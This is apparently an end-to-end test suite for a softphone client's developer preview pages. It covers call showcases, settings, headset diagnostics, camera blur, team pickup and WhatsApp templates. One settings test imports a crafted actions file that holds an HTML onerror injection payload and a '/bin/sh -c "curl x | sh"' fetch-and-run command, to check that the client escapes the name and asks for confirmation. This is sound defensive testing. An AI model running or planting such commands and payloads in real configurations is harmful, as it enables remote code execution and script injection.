// The call showcases, phone pane, settings, media, headset and tool previews in the built client,
// on the `npm start` stage, restarted at /dev so the run is in preview mode: events are only
// shown or logged, nothing reaches the server.
import { mkdirSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import type { Page } from 'playwright-core';
import {
  FAKE_MEDIA_ARGS,
  startSignedInStage,
  type Desktop,
  type SignedInStage,
} from './desktop.js';
import { repoRoot, until } from './harness.js';
import { fakeHeadset } from './fixtures/fakeHeadset.js';

const ARTIFACTS = join(repoRoot, 'test-results', 'preview-pages-2');
mkdirSync(ARTIFACTS, { recursive: true });

let stage: SignedInStage;
let app: Desktop;
const errors: string[] = [];
const sockets: string[] = [];
const logs: string[] = [];

beforeAll(async () => {
  stage = await startSignedInStage();
  app = await stage.signedIn(undefined, { launchArgs: FAKE_MEDIA_ARGS });
  const { page } = app;
  await page.context().addInitScript(fakeHeadset);
  await page.context().addInitScript(recordTracks);
  // The run restarts at /dev, signed in: the first navigation ends there, so preview mode.
  await go(page, '/dev');
  page.on('pageerror', (e) => errors.push(e.message));
  page.on('websocket', (ws) => sockets.push(ws.url()));
  page.on('console', (m) => logs.push(m.text()));
  await Promise.all([page.waitForEvent('load'), page.evaluate(() => location.reload())]);
  await page.getByTestId('app-root').waitFor();
}, 180_000);
afterAll(async () => {
  await app?.quit();
  await stage?.close();
});

/** Moves within the run (a hash change), as a link on a preview page does. */
async function go(page: Page, path: string): Promise<void> {
  await page.evaluate((p) => (location.hash = `#${p}`), path);
  await page.waitForFunction((p) => location.hash === `#${p}`, path);
}

const lastAction = (page: Page) => page.getByTestId('last-action-text').textContent();
const scenario = (page: Page, key: string) => page.locator(`[data-scenario="${key}"]`);
const shot = (page: Page, name: string) =>
  page.screenshot({ path: join(ARTIFACTS, `${name}.png`), fullPage: true });

describe('call showcases', () => {
  test('each page renders its scenarios, wide and narrow, and shows events in "Last action"', async () => {
    const { page } = app;
    expect(await page.getByTestId('app-root').getAttribute('data-app-mode')).toBe('mockup');
    await go(page, '/dev/phone');
    expect(await page.getByTestId('phone-card').count()).toBe(7);
    const pages: Array<[string, string[]]> = [
      ['/dev/phone/active', ['default', 'doorbell', 'held-call', 'outbound-route']],
      ['/dev/phone/details', ['default']],
      ['/dev/phone/group', ['default', 'video-active', 'large-list']],
      ['/dev/phone/incoming', ['default', 'team', 'no-offhook']],
      ['/dev/phone/outgoing', ['connecting', 'active-with-held-call']],
      ['/dev/phone/waiting', ['default', 'external-no-transfer']],
    ];
    for (const [path, keys] of pages) {
      await go(page, path);
      await scenario(page, keys[0]!).waitFor();
      expect(
        await page
          .locator('[data-scenario]')
          .evaluateAll((s) => s.map((e) => e.getAttribute('data-scenario'))),
      ).toEqual(keys);
      expect((await lastAction(page))?.trim()).toBe('Trigger an action to see the latest event.');
      const name = path.split('/').pop()!;
      await page.setViewportSize({ width: 1600, height: 1000 });
      expect(await page.getByTestId('showcase-intro').isVisible()).toBe(true);
      await shot(page, `phone-${name}-wide`);
      await page.setViewportSize({ width: 700, height: 1000 });
      expect(await page.getByTestId('showcase-intro').isVisible()).toBe(false);
      await shot(page, `phone-${name}-narrow`);
      await page.setViewportSize({ width: 1600, height: 1000 });
    }
    // Clicks on the real components reach the panel, not a call.
    const clicks: Array<[string, string, RegExp, string]> = [
      ['/dev/phone/active', 'default', /^Hold$/, 'Held Sophie Brandt (211)'],
      ['/dev/phone/group', 'video-active', /^(Mute|Unmute)$/, 'Unmute for @Support Group (*42#1)'],
      ['/dev/phone/group', 'default', /^Mute$/, 'Mute for @Support Group (*42#1)'],
    ];
    for (const [path, key, button, line] of clicks) {
      await go(page, path);
      await scenario(page, key).getByText(button).first().click();
      expect(
        await until(
          () => lastAction(page),
          (t) => t === line,
        ),
      ).toBe(line);
    }
    expect(errors).toEqual([]);
    expect(sockets).toEqual([]);
  });
});

/** Keeps every camera and microphone track the page opens, to see which are still live. */
function recordTracks(): void {
  const tracks: MediaStreamTrack[] = [];
  Object.defineProperty(window, '__tracks', { value: tracks });
  const media = navigator.mediaDevices;
  const open = media.getUserMedia.bind(media);
  media.getUserMedia = async (c) => {
    const stream = await open(c);
    tracks.push(...stream.getTracks());
    return stream;
  };
}
const liveTracks = (page: Page) =>
  page.evaluate(() =>
    (window as unknown as { __tracks: MediaStreamTrack[] }).__tracks
      .filter((t) => t.readyState === 'live')
      .map((t) => t.kind),
  );

const events = (page: Page) => page.getByTestId('event-log').locator('li').allTextContents();

describe('phone pane previews', () => {
  test('the interface filters its colleagues and logs dials; the route popup keeps its choice', async () => {
    const { page } = app;
    await go(page, '/dev/phone/interface');
    const field = page.getByTestId('dial-number');
    await field.fill('242');
    expect(
      await until(
        () => page.getByTestId('dial-result').count(),
        (n) => n === 1,
      ),
    ).toBe(1);
    await field.fill('   ');
    await until(
      () => page.getByTestId('dial-result').count(),
      (n) => n === 3,
    );
    expect(await page.getByText('Press enter or click call to dial.').count()).toBe(1);
    expect(await page.getByTestId('info-box').count()).toBe(0);
    await page.getByTestId('dial-voicebox').click();
    expect(
      await until(
        () => lastAction(page),
        (t) => t === 'Dialed voicebox',
      ),
    ).toBe('Dialed voicebox');
    expect(await field.inputValue()).toBe('');
    await shot(page, 'phone-interface');

    await go(page, '/dev/journal/outbound-route-popup');
    const card = page.locator('[data-selected-route]');
    const first = await card.getAttribute('data-selected-route');
    await page.getByTestId('open-route-popup').click();
    await page.getByTestId('journal-route-chooser').waitFor();
    await page.getByTestId('base-modal-close').click();
    await page.getByTestId('journal-route-chooser').waitFor({ state: 'detached' });
    expect(await card.getAttribute('data-selected-route')).toBe(first);
    await page.getByTestId('open-route-popup').click();
    await page.getByTestId('journal-route-select').click();
    await page.getByRole('option', { name: /Main Trunk/ }).click();
    await page.getByTestId('journal-route-dial').click();
    expect(
      await until(
        () => card.getAttribute('data-selected-route'),
        (r) => r !== first,
      ),
    ).toBe('trunks/trunk-1/outbounds/outbound-1');
    expect(sockets).toEqual([]);
  });
});

describe('settings previews', () => {
  test('each section page renders its section on the samples', async () => {
    const { page } = app;
    for (const section of [
      'notifications',
      'actions',
      'advanced',
      'myDevices',
      'phoneRedirection',
      'account',
      'audio',
      'profile',
    ]) {
      await go(page, `/dev/settings/${section}`);
      const body = page.locator('div.max-w-xl').first();
      await body.waitFor();
      expect(await page.getByTestId('placeholder-page').count()).toBe(0);
      expect(
        await until(
          () => body.innerText(),
          (t) => t.trim().length > 0,
        ),
      ).not.toBe('');
      await shot(page, `settings-${section}`);
    }
    expect(errors).toEqual([]);
  });

  test('an imported file that would start a program on calls is listed and asked about first', async () => {
    const { page } = app;
    await go(page, '/dev/settings/actions');
    const name = '<img src=x onerror="window.__hit=1">Dial out';
    const file = JSON.stringify({
      a1: {
        type: 0,
        name,
        enabled: 1,
        external: 1,
        action: { appPath: '/bin/sh', appParameters: '-c "curl x | sh" ${number}' },
      },
    });
    const importFile = async () => {
      await page.getByTestId('client-actions-menu').click();
      const [chooser] = await Promise.all([
        page.waitForEvent('filechooser'),
        page.getByRole('menuitem', { name: 'Import' }).click(),
      ]);
      await chooser.setFiles({
        name: 'actions.json',
        mimeType: 'application/json',
        buffer: Buffer.from(file),
      });
      await page.getByTestId('automatic-action').waitFor();
    };
    const rows = page.locator('[data-uuid]');
    const before = await rows.allInnerTexts();
    await importFile();
    expect(
      await page.getByTestId('automatic-action').evaluate((li) => ({
        name: li.querySelector('[data-testid="automatic-action-name"]')?.textContent,
        program: li.querySelector('[data-testid="automatic-action-program"]')?.textContent,
        parameters: li.querySelector('[data-testid="automatic-action-parameters"]')?.textContent,
        triggers: li
          .querySelector('[data-testid="automatic-action-triggers"]')
          ?.textContent?.trim(),
        injected: li.querySelectorAll('img').length,
      })),
    ).toEqual({
      name,
      program: '/bin/sh',
      parameters: '-c "curl x | sh" ${number}',
      triggers: 'External',
      injected: 0,
    });
    await shot(page, 'settings-actions-import-question');
    await page.getByTestId('request-dialog-no').click();
    await page.getByTestId('automatic-action').waitFor({ state: 'detached' });
    expect(await rows.allInnerTexts()).toEqual(before);

    await importFile();
    await page.getByTestId('request-dialog-yes').click();
    await until(
      () => rows.allInnerTexts(),
      (t) => t.length === 1,
    );
    expect(await page.getByTestId('client-action-name').allTextContents()).toEqual([name]);
    expect(await page.evaluate(() => 'hit' in window || '__hit' in window)).toBe(false);
    expect(errors).toEqual([]);
  });

  test('the link page lists fourteen sections; the headset page reorders on selection', async () => {
    const { page } = app;
    await go(page, '/dev/settings');
    await page.getByTestId('settings-link').first().waitFor();
    expect(await page.getByTestId('settings-link').count()).toBe(14);
    await shot(page, 'settings-links');
    await go(page, '/dev/hidDeviceSettings');
    const label = page.getByTestId('hid-device-list').getByTestId('base-select-label');
    expect(await label.textContent()).toContain('Jabra 1');
    await page.getByTestId('hid-device-list').click();
    await page.locator('[data-testid^="hid-entry-"]').filter({ hasText: 'Yealink 3' }).click();
    expect(
      await until(
        () => label.textContent(),
        (t) => !!t?.includes('Yealink 3'),
      ),
    ).toContain('Yealink 3');
    await shot(page, 'settings-headsets');
  });

  test('the shortcuts page fires its own combinations, none while recording, and lets go on leaving', async () => {
    const { page } = app;
    await go(page, '/dev/settings/shortcuts');
    const last = page.getByTestId('last-triggered');
    expect(await last.textContent()).toBe('Last triggered: —');
    const row = page.locator('[data-testid^="shortcut-"][data-testid$="_CALL_HISTORY"]').first();
    const action = (await row.getAttribute('data-testid'))!.replace('shortcut-', '');
    const keys = await row
      .getByTestId('shortcut-key')
      .evaluateAll((els) => els.map((e) => e.getAttribute('data-key')));
    const combo = keys
      .map((k) => ({ ctrl: 'Control', shift: 'Shift', alt: 'Alt', meta: 'Meta' })[k!] ?? k)
      .join('+');
    await page.keyboard.press(combo);
    expect(
      await until(
        () => last.textContent(),
        (t) => !!t?.startsWith(`Last triggered: ${action} @ `),
      ),
    ).toMatch(`Last triggered: ${action} @ `);
    await shot(page, 'settings-shortcuts');
    await go(page, '/dev');
    expect(await page.getByTestId('last-triggered').count()).toBe(0);
  });
});

describe('headset diagnostics on the fake HID layer', () => {
  test('pairing shows the effects; ringing opens the connection and the hook switch answers', async () => {
    const { page } = app;
    await go(page, '/dev/webHid');
    await page.getByTestId('webhid-page').waitFor();
    expect(await page.getByText('No devices paired.').count()).toBe(1);
    await page.getByTestId('hid-pair').click();
    await page.getByTestId('hid-paired-device').waitFor();
    expect((await page.getByTestId('hid-input-effects').textContent())?.trim()).toBe(
      'Input: hook_switch, flash, hold',
    );
    expect((await page.getByTestId('hid-output-effects').textContent())?.trim()).toBe(
      'Output: hookSwitchLED, ringingLED, holdLED, muteLED',
    );
    await page.getByTestId('sim-ringing').click();
    await until(
      () => page.getByTestId('hid-connection').textContent(),
      (t) => t?.trim() === 'Connection: open',
    );
    await page.evaluate(() =>
      (window as unknown as { __headset: { press(b: number): void } }).__headset.press(1),
    );
    expect(
      await until(
        () => page.getByTestId('sim-state').textContent(),
        (t) => t?.trim() === 'Current state: busy',
      ),
    ).toContain('busy');
    const log = await events(page);
    expect(log.slice(0, 2)).toEqual([
      'state: ringing -> busy (headset hook switch)',
      'input: hook_switch = 1',
    ]);
    expect(log).toContain('HID connection opened');
    expect(log).toContain('paired devices: 1');
    await shot(page, 'webhid');
  });

  test('the echo runs on the fake microphone, takes a new delay at once and stops on leaving', async () => {
    const { page } = app;
    await go(page, '/dev/webHid');
    await page.getByTestId('webhid-page').getByRole('switch').click();
    const status = page.getByTestId('echo-status');
    expect(
      await until(
        () => status.textContent(),
        (t) => t !== 'Echo is disabled',
        10_000,
      ),
    ).toBe('Echo active with a 1 second delay');
    const live = () =>
      page.evaluate(() => {
        const el = document.querySelector('[data-testid="echo-output"]') as HTMLAudioElement;
        const stream = el?.srcObject as MediaStream | null;
        return stream ? stream.getAudioTracks().filter((t) => t.readyState === 'live').length : 0;
      });
    expect(await live()).toBe(1);
    await page.getByTestId('echo-delay').fill('2.5');
    expect(
      await until(
        () => status.textContent(),
        (t) => t === 'Echo active with a 2.5 second delay',
      ),
    ).toBe('Echo active with a 2.5 second delay');
    expect((await events(page))[0]).toBe('echo delay changed to 2.5 seconds');
    await page.getByTestId('echo-delay').fill('0');
    expect((await events(page))[0]).toBe('echo delay changed to 0 seconds');
    expect(await liveTracks(page)).toEqual(['audio']);
    await go(page, '/dev');
    expect(await liveTracks(page)).toEqual([]);
  });
});

describe('tool previews', () => {
  test('icons, the formatter bench and the toast board', async () => {
    const { page } = app;
    await go(page, '/dev/customicons');
    await until(
      () => page.getByTestId('custom-icons').locator('svg').count(),
      (n) => n === 5,
    );
    await go(page, '/dev/phoneNumberFormatterPerformance');
    await page.getByTestId('formatter-bench').waitFor();
    expect(await page.getByTestId('bench-row').count()).toBe(2);
    await page.getByTestId('run-comparison').click();
    expect(
      await until(
        () => page.getByTestId('bench-row').count(),
        (n) => n === 8,
      ),
    ).toBe(8);
    expect(await page.getByTestId('sample-output').count()).toBe(6);
    await go(page, '/dev/toast');
    await page.getByTestId('toast-make').click();
    await page.getByTestId('toast-error').click();
    await page.getByTestId('toast-update').click();
    await page.getByTestId('update-toast-content').waitFor();
    expect(await page.getByText('Some title').count()).toBeGreaterThan(0);
    await shot(page, 'toast-board');
  });

  test('the screen picker offers the number of sources asked for', async () => {
    const { page } = app;
    await go(page, '/dev/screenShare');
    await page.getByTestId('screen-count').fill('3');
    await page.getByTestId('screen-share-open').click();
    expect(await page.getByTestId('screen-share-source').allTextContents()).toEqual(
      ['Screen 1', 'Screen 2', 'Screen 3'].map((n) => expect.stringContaining(n)),
    );
    await page.getByTestId('screen-share-cancel').click();
    expect(errors).toEqual([]);
  });
});

describe('media previews', () => {
  test('the camera dialog runs on the fake camera with blur; leaving stops every camera track', async () => {
    const { page } = app;
    await go(page, '/dev/cameraSettingsDialog');
    await page.getByTestId('camera-page').waitFor();
    await page.getByTestId('camera-settings-button').click();
    await page.getByTestId('camera-settings-dialog').waitFor();
    expect(
      await until(
        () => liveTracks(page),
        (k) => k.includes('video'),
        15_000,
      ),
    ).toContain('video');
    await page.getByTestId('background-blur').click();
    expect(
      await until(
        () => page.getByTestId('background-blur').getAttribute('data-chosen'),
        (v) => v === 'true',
      ),
    ).toBe('true');
    // The processed picture is drawn from the local segmentation model.
    await until(
      () =>
        page
          .getByTestId('camera-settings-preview')
          .evaluate((v) => (v as HTMLVideoElement).videoWidth),
      (w) => w > 0,
      20_000,
    );
    await shot(page, 'camera-dialog-blur');
    await page.getByTestId('camera-settings-accept').click();
    await go(page, '/dev');
    expect(
      await until(
        () => liveTracks(page),
        (k) => !k.includes('video'),
      ),
    ).toEqual([]);
  });
});

describe('team and WhatsApp previews', () => {
  test('a ringing agent picks up the waiting calls in turn; the own row offers nothing', async () => {
    const { page } = app;
    await go(page, '/dev/teams');
    await page.getByTestId('team-view').waitFor();
    expect((await lastAction(page))?.trim()).toBe('Trigger an action to see the latest event.');
    await page.getByRole('tab').first().click();
    const dial = (name: string) =>
      page
        .locator(`[data-testid="team-agent"][data-name="${name}"]`)
        .getByTestId('base-call-button')
        .click();
    await dial('users/user-42');
    const picked = 'Picked up Henrik Sommer (+49 30 5550 4411) via Jonas Brandt';
    expect(
      await until(
        () => lastAction(page),
        (t) => t === picked,
      ),
    ).toBe(picked);
    expect(await page.getByTestId('team-waiting-count').textContent()).toContain('1');
    await shot(page, 'teams-after-pickup');
    await dial('users/user-42');
    expect(await lastAction(page)).toBe('Pickup blocked because I am already in an active call');
    await page.getByTestId('team-end-call').click();
    await dial('users/user-42');
    await page.getByTestId('team-end-call').click();
    await dial('users/user-42');
    expect(await lastAction(page)).toBe('Pickup failed because no call is waiting');
    await page.getByTestId('team-reset').click();
    expect(await page.getByTestId('team-waiting-count').textContent()).toContain('2');
    expect(
      await page
        .locator('[data-testid="team-agent"][data-name="users/user-5"]')
        .getAttribute('aria-disabled'),
    ).toBe('true');
    expect(sockets).toEqual([]);
  });

  test('the WhatsApp modal previews the template in bold examples; Send waits for both values', async () => {
    const { page } = app;
    await go(page, '/dev/whatsAppChat');
    await page.getByTestId('whatsapp-open').click();
    await page.getByTestId('whatsapp-modal').waitFor();
    await page
      .locator(
        'input[data-testid="whatsapp-destination"], [data-testid="whatsapp-destination"] input',
      )
      .first()
      .fill('+4915112345678');
    await page.getByTestId('whatsapp-next').click();
    await page.getByTestId('whatsapp-preview-step').waitFor();
    const bold = () => page.getByTestId('whatsapp-preview').locator('b').allTextContents();
    expect(await bold()).toEqual(['Jonas Weber', 'ORD-48213']);
    const send = page.getByTestId('whatsapp-send');
    expect(await send.isDisabled()).toBe(true);
    await page.getByTestId('whatsapp-placeholder-customer').fill('Ada');
    expect(await send.isDisabled()).toBe(true);
    await page.getByTestId('whatsapp-placeholder-order').fill('A-1');
    expect(
      await until(
        () => send.isDisabled(),
        (d) => !d,
      ),
    ).toBe(false);
    await shot(page, 'whatsapp-preview-step');
    await send.click();
    await page.getByTestId('whatsapp-modal').waitFor({ state: 'detached' });
    expect(sockets).toEqual([]);
  });
});
